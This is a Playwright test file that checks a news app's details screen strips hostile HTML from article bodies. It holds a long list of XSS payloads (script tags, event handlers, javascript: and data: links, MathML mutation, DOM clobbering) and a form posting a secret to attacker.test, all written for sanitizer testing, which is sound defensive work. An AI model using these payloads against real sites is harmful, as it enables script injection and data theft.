/*
 * Shows news items whose bodies are HTML, answered by a fake of the news address, and checks what
 * the details screen makes of that HTML. One test opens a body full of markup that would run code
 * or load from other hosts; its listeners are registered before the app opens, so that they see
 * everything from the first load on, and their records are compared after the clicks. The other
 * test follows a body's link to an address of the app itself and expects the same page to go there
 * without a popup.
 */
import type { Request } from "@playwright/test";
import { animationsDone, pageAnswer, routeApi } from "./fakeListing";
import { test, expect } from "./fixtures";
import { openApp, openDestination } from "./helpers";

// Page routes and page request listeners do not see what a service worker answers or fetches on
// its own, so with one running the fake answers and the records below could be bypassed.
test.use({ serviceWorkers: "block" });

/** Every trick that would run code, leave the page, or reach another host if it got through. */
const hostileBody = `
<p>Opening words</p>
<script>window.__pwned = "script"</script>
<img src="missing.png" onerror="window.__pwned = 'onerror'">
<img src="/storage/covers/solar-farm.jpg" onload="window.__pwned = 'onload'" alt="farm">
<a href="javascript:window.__pwned = 'javascript link'">javascript link</a>
<a href="data:text/html,<script>parent.__pwned = 'data link'</script>">data link</a>
<a href="https://attacker.test/phish" target="_self">outside link</a>
<a href="mailto:press@attacker.test">mail link</a>
<img src="https://tracker.test/pixel.gif?reader=1" alt="pixel">
<svg><script>window.__pwned = "svg script"</script><a href="javascript:alert(1)"><text>svg link</text></a></svg>
<svg><animate onbegin="window.__pwned = 'svg animate'" attributeName="x" dur="1s"></animate></svg>
<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 'mathml'"></style></mglyph></table></mtext></math>
<form action="https://attacker.test/steal"><input name="q" value="secret"><button>Send</button></form>
<iframe src="https://attacker.test/frame"></iframe>
<iframe srcdoc="<script>parent.__pwned = 'srcdoc'</script>"></iframe>
<object data="https://attacker.test/x.swf"></object><embed src="https://attacker.test/y.swf">
<base href="https://attacker.test/">
<meta http-equiv="refresh" content="0;url=https://attacker.test/refresh">
<link rel="stylesheet" href="https://attacker.test/x.css">
<style>@import url("https://attacker.test/y.css"); body { display: none }</style>
<details open ontoggle="window.__pwned = 'ontoggle'"><summary>more</summary>hidden</details>
<img name="getElementById"><img name="cookie"><a id="location" href="/x">clobber</a>
<form id="__pwned"></form>
<table id="wide"><tr>${'<td style="white-space: nowrap">a wide cell of the table</td>'.repeat(6)}</tr></table>
<p>Closing words</p>`;

/** Whether a request is of the page itself; a new page's first request has no frame yet. */
function inPage(request: Request): boolean {
  // frame() throws for a navigation whose page does not exist yet, so the opening request of a
  // popup ends in the catch and counts as outside. pages()[0] is the oldest page of the context,
  // the one the test was given.
  try {
    return request.frame().page() === request.frame().page().context().pages()[0];
  } catch {
    return false;
  }
}

test("hostile HTML in a body runs nothing, fetches from no other host and leaves the app in place", async ({
  page,
  baseURL,
}) => {
  const dialogs: string[] = [];
  const elsewhere: string[] = [];
  page.on("dialog", (dialog) => {
    dialogs.push(dialog.message());
    // Once a dialog listener is registered, Playwright no longer dismisses dialogs by itself, and
    // an open one would block the page and stall the test.
    void dialog.dismiss();
  });
  page.on("request", (request) => {
    if (!request.url().startsWith(`${baseURL}/`)) elsewhere.push(request.url());
  });
  // What opens outside: the top-level requests of other pages, with the referrer they carry.
  const outside: [string, string | undefined][] = [];
  page.context().on("request", (request) => {
    if (request.resourceType() === "document" && !inPage(request)) {
      outside.push([request.url(), request.headers()["referer"]]);
    }
  });
  const item = {
    id: 1,
    title_en: "Hostile",
    description_en: hostileBody,
    created_at: "2024-03-05",
  };
  await routeApi(page, (path) => (path === "/api/news" ? pageAnswer("news", [item], 1, 1) : null));
  await openApp(page, { lang: "en" });
  await openDestination(page, "News");
  await page.getByRole("button", { name: /Hostile/ }).click();

  const details = page.locator(".Navigator-page").last();
  await expect(details.getByText("Opening words")).toBeVisible();
  await expect(details.getByText("Closing words")).toBeVisible();
  // A relative picture address is the server's, and the picture fits the column.
  const farm = details.getByRole("img", { name: "farm" });
  await expect(farm).toHaveAttribute("src", `${baseURL}/storage/covers/solar-farm.jpg`);
  // The column is expected to be 393 px wide, as checked below, so the picture may take at most
  // 373 px.
  expect((await farm.boundingBox())!.width).toBeLessThanOrEqual(393 - 20);

  // A wide table scrolls inside the column; the page does not widen.
  const widths = await details.locator(".HtmlBody table").evaluate((table) => ({
    table: table.scrollWidth > table.clientWidth,
    column: table.closest(".DetailsPage-column")!.scrollWidth,
  }));
  // The six cells may not wrap, so the table holds more than it shows. scrollWidth counts
  // overflowing content, so a column still at 393 shows that none of that width leaks out of the
  // table.
  expect(widths).toEqual({ table: true, column: 393 });

  // A picture of another host is a link naming that host, never fetched.
  await expect(details.getByRole("link", { name: "Picture on tracker.test" })).toBeVisible();
  await expect(details.getByRole("img", { name: "pixel" })).toHaveCount(0);

  // The elements are found by text because some of them need not be links any more. Two of the
  // five clicks should open a page: the outside link and "clobber", whose /x must resolve against
  // the server and not against the body's base element.
  for (const name of ["javascript link", "data link", "mail link", "outside link", "clobber"]) {
    await details.getByText(name).click();
  }
  await expect.poll(() => outside.length).toBe(2);
  await animationsDone(page);

  expect(dialogs).toEqual([]);
  expect(elsewhere).toEqual([]);
  // The http(s) links open outside, without a referrer; the page keeps no handle on them.
  expect(outside.sort()).toEqual([
    [`${baseURL}/x`, undefined],
    ["https://attacker.test/phish", undefined],
  ]);
  for (const opened of page.context().pages().slice(1)) {
    expect(await opened.evaluate(() => window.opener).catch(() => null)).toBeNull();
  }
  expect(page.url()).toBe(`${baseURL}/news/1`);
  await expect(details.getByRole("heading", { name: "Hostile" })).toBeVisible();
  await expect(
    details
      .locator(".HtmlBody")
      .locator("script, iframe, object, embed, form, input, style, svg, math"),
  ).toHaveCount(0);
  // Named elements can become properties of document and window: an image named "cookie" would
  // hide the cookie string, and a form with the id "__pwned" would show up as window.__pwned. An
  // undefined value therefore rules out both a script that ran and an element that took the name.
  expect(
    await page.evaluate(() => ({
      pwned: (window as { __pwned?: unknown }).__pwned,
      getElementById: typeof document.getElementById,
      cookie: typeof document.cookie,
      location: String(window.location) === String(document.location),
    })),
  ).toEqual({ pwned: undefined, getElementById: "function", cookie: "string", location: true });
  await page.screenshot({ path: test.info().outputPath("hostile-body.png") });
});

test("a body's link to a screen of ours opens that screen here, not outside", async ({
  page,
  baseURL,
}) => {
  const items = [
    {
      id: 1,
      title_en: "Linking",
      description_en: '<p>See <a href="/news/2">the other story</a>.</p>',
      created_at: "2024-03-05",
    },
    {
      id: 2,
      title_en: "Linked",
      description_en: "<p>The other story</p>",
      created_at: "2024-03-04",
    },
  ];
  await routeApi(page, (path) => (path === "/api/news" ? pageAnswer("news", items, 1, 1) : null));
  await openApp(page, { lang: "en" });
  await openDestination(page, "News");
  await page.getByRole("button", { name: /Linking/ }).click();
  const popups: string[] = [];
  // Popup events are not replayed to late listeners, so this one has to be in place before the
  // click.
  page.on("popup", (popup) => popups.push(popup.url()));
  await page.getByRole("link", { name: "the other story" }).click();
  await expect(page).toHaveURL(`${baseURL}/news/2`);
  await expect(page.getByRole("heading", { name: "Linked" })).toBeVisible({ timeout: 15_000 });
  expect(popups).toEqual([]);
});
